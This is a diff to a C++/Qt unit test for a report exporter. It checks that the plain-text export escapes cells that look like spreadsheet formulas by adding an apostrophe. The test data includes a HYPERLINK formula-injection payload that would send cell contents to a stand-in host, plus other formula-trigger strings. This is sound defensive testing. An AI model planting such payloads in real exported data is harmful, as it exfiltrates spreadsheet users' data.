@@ -110,6 +110,23 @@ TEST_F(ReportExporterTest, CsvWritesTextThatLooksLikeAFormulaAsText)
         QString(),
     };
     EXPECT_EQ(lines, expected);
+
+    // The plain-text export, which a spreadsheet opens too, writes them the same way.
+    const QString path = pathOf(QStringLiteral("r.txt"));
+    ASSERT_TRUE(ReportExporter::write(listReport(), path, ReportExporter::Format::Text));
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    const QString text = QString::fromUtf8(file.readAll());
+    for (const char *formula : {"=HYPERLINK(\"http://x.example/?\"&A1;\"اضغط\")",
+                                "+962791234567", "@SUM(A1:A9)", "=1+1", "- نقدي"}) {
+        SCOPED_TRACE(formula);
+        const QString cell = QString::fromUtf8(formula);
+        EXPECT_EQ(text.count(QLatin1Char('\'') + cell), 1) << text.toStdString();
+        EXPECT_EQ(text.count(cell), 1);
+    }
+    EXPECT_TRUE(text.contains(QStringLiteral("-1,234.50")));
+    EXPECT_FALSE(text.contains(QStringLiteral("'-1,234.50")));
+    EXPECT_TRUE(text.contains(QStringLiteral("شركة =النور")));
 }
 
 TEST_F(ReportExporterTest, EveryFilterWritesItsFile)
